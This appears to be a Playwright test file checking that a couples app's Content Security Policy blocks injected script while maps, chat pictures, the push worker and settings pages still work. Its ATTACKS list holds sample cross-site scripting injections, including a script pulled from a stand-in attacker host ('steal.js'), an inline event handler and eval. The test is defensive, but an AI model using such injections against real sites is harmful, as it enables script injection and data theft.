import type { Page } from 'playwright-core';

import { answerTiles } from './map_page';
import {
  button,
  choosePhoto,
  confirmDialog,
  eventually,
  expectText,
  fail,
  goBack,
  login,
  newAccount,
  openApp,
  openChat,
  openEntry,
  openProfile,
  openTab,
  pairedCouple,
  POLL_TIMEOUT_MS,
  register,
  test,
  text,
  type TestWorld,
} from './support';

type Violation = { directive: string; blocked: string; sample: string };

/**
 * A phone that reports every policy violation of its pages, and every console line about a
 * policy, into `found` (a binding: it outlives reloads, and the page cannot hide from it).
 */
async function watchedPhone(t: TestWorld, label: string, found: string[]): Promise<Page> {
  const page = await t.phone(label);
  const context = page.context();
  await context.exposeBinding('reportViolation', (_source, v: Violation) => {
    found.push(`${label}: ${v.directive} blocked ${v.blocked} ${v.sample}`);
  });
  // A text, not a function: the TypeScript loader would add helpers the page does not have.
  await context.addInitScript({
    content: `document.addEventListener('securitypolicyviolation', (e) =>
      window.reportViolation({ directive: e.effectiveDirective, blocked: e.blockedURI,
        sample: e.sample }));`,
  });
  page.on('console', (message) => {
    if (/content security policy|permissions.policy|refused to/i.test(message.text())) {
      found.push(`${label}: console: ${message.text()}`);
    }
  });
  return page;
}

function expectNoViolations(found: string[]): void {
  if (found.length > 0) fail(`the policy refused what the app does:\n${found.join('\n')}`);
}

const EVIL = 'https://scripts.elsewhere.test';

/** Ways an attacker who can put markup into the page tries to run script in it. */
const ATTACKS: { name: string; directive: string; code: string }[] = [
  {
    name: 'an inline script element',
    directive: 'script-src-elem',
    code: `const s = document.createElement('script');
      s.textContent = 'window.pwned = "inline"';
      document.body.appendChild(s);`,
  },
  {
    name: 'a script from another origin',
    directive: 'script-src-elem',
    code: `const s = document.createElement('script');
      s.src = '${EVIL}/steal.js';
      document.body.appendChild(s);`,
  },
  {
    name: 'an inline event handler',
    directive: 'script-src-attr',
    code: `const d = document.createElement('div');
      d.innerHTML = '<img src="/favicon.ico" onload="window.pwned = \\'handler\\'">';
      document.body.appendChild(d);`,
  },
  {
    name: 'eval',
    directive: 'script-src',
    // Later, from the page's own task: the test's evaluation itself may run any code.
    code: `setTimeout(() => { try { eval('window.pwned = "eval"'); } catch (e) {} });`,
  },
  {
    name: 'an embedded frame',
    directive: 'frame-src',
    code: `const f = document.createElement('iframe');
      f.src = '/';
      document.body.appendChild(f);`,
  },
];

test('the page runs none of the script an attacker injects, and the policy says so', async (t) => {
  const found: string[] = [];
  const page = await watchedPhone(t, 'qing', found);
  // Were it fetched at all, the foreign script would set the marker.
  await page.route(`${EVIL}/**`, (route) =>
    route.fulfill({ contentType: 'text/javascript', body: 'window.pwned = "foreign"' }),
  );
  const answer = await page.goto('/');
  if (!answer?.headers()['content-security-policy']) fail('the page came without a policy');
  await register(page, newAccount('qing', '阿青'), '阿青的电脑');
  expectNoViolations(found);

  for (const attack of ATTACKS) {
    const before = found.length;
    await page.evaluate(attack.code);
    const reported = () => found.slice(before).join('\n');
    await eventually(
      `${attack.name} reported as a ${attack.directive} violation`,
      async () => reported().includes(`${attack.directive} blocked`),
      5_000,
    ).catch((error: Error) => fail(`${error.message}; reported:\n${reported()}`));
    const marker = await page.evaluate(() => (window as unknown as { pwned?: string }).pwned);
    if (marker !== undefined) fail(`${attack.name} ran: ${marker}`);
  }
});

async function openSettings(page: Page): Promise<void> {
  await button(page, '设置与授权管理').first().click();
  await expectText(page, '在一起时间');
}

test('the app works under its policy: map and tiles, chat pictures, the push worker, every page', async (t) => {
  const [hana, yu] = await pairedCouple(
    t.baseUrl,
    newAccount('hana', '小禾'),
    newAccount('yu', '小屿'),
  );
  const found: string[] = [];
  const a = await watchedPhone(t, 'hana', found);
  const b = await watchedPhone(t, 'yu', found);
  await a.context().grantPermissions(['geolocation'], { origin: t.baseUrl });
  await a.context().setGeolocation({ latitude: 31.2304, longitude: 121.4737, accuracy: 12 });
  await answerTiles(a);
  await openApp(a);
  await login(a, hana, '小禾的手机');
  await openApp(b);
  await login(b, yu, '小屿的手机');

  // The map with its tiles, after the map provider's consent.
  await button(a, '打开位置地图').click({ position: { x: 80, y: 220 } });
  await expectText(a, '位置与轨迹');
  await button(a, '获取我的位置').click();
  await expectText(a, '使用高德地图与定位');
  await button(a, '同意并使用').click();
  await text(a, '使用高德地图与定位').waitFor({ state: 'hidden' });
  await expectText(a, '本人位置预览 · 尚未提交');
  await button(a, '加载高德地图').click();
  await expectText(a, '高德地图 · 本人与对方最近分享', 15_000);
  // Shown, not only fetched: an image the policy refused never loads, nor fades in.
  await eventually('tiles drew', async () => {
    const opacities = await a
      .locator('img.leaflet-tile-loaded')
      .evaluateAll((tiles) => tiles.map((tile) => getComputedStyle(tile).opacity));
    return opacities.includes('1');
  });
  await t.snap(a, 'map');
  await goBack(a);

  // A picture: picked from a file (a blob: address), sent, shown in the partner's viewer.
  await openChat(a);
  await button(a, '开启我的聊天分享').click();
  await confirmDialog(a, '开启我的聊天分享');
  await choosePhoto(t, a, '海边.jpg');
  await a.getByLabel('聊天图片').filter({ visible: true }).first().waitFor();
  await button(a, '确认发送图片').click();
  await openChat(b);
  await button(b, '查看图片').first().waitFor({ timeout: POLL_TIMEOUT_MS });
  await button(b, '查看图片').first().click();
  await eventually('the picture is shown in the viewer', async () => {
    const picture = b.getByRole('img', { name: '聊天图片' }).filter({ visible: true });
    return (await picture.evaluate((c) => (c as HTMLCanvasElement).width)) > 0;
  });
  await button(b, '关闭图片').click();

  // The push worker registers from the page's own origin.
  await b.evaluate(async () => {
    await navigator.serviceWorker.register('/push-sw.js');
    await navigator.serviceWorker.ready;
  });

  // The pages behind the profile and the settings.
  await goBack(a);
  await openProfile(a);
  await openEntry(a, '本人使用统计');
  await expectText(a, '使用记录');
  await goBack(a);
  await openEntry(a, '登录设备');
  await expectText(a, '小禾的手机');
  await goBack(a);
  await openTab(a, '首页');
  await openSettings(a);
  await text(a, '微信窗口打开记录').first().click();
  await expectText(a, '微信聊天窗口打开记录');
  await goBack(a);
  await text(a, '消息提醒').first().click();
  await expectText(a, '配对消息通知');
  await goBack(a);

  // A page of the app asked for by its address comes from the fallback, with the policy.
  const deep = await b.goto('/settings');
  if (!deep?.headers()['content-security-policy']) fail('the fallback page came without a policy');
  await expectText(b, '在一起时间', 20_000);
  expectNoViolations(found);
});
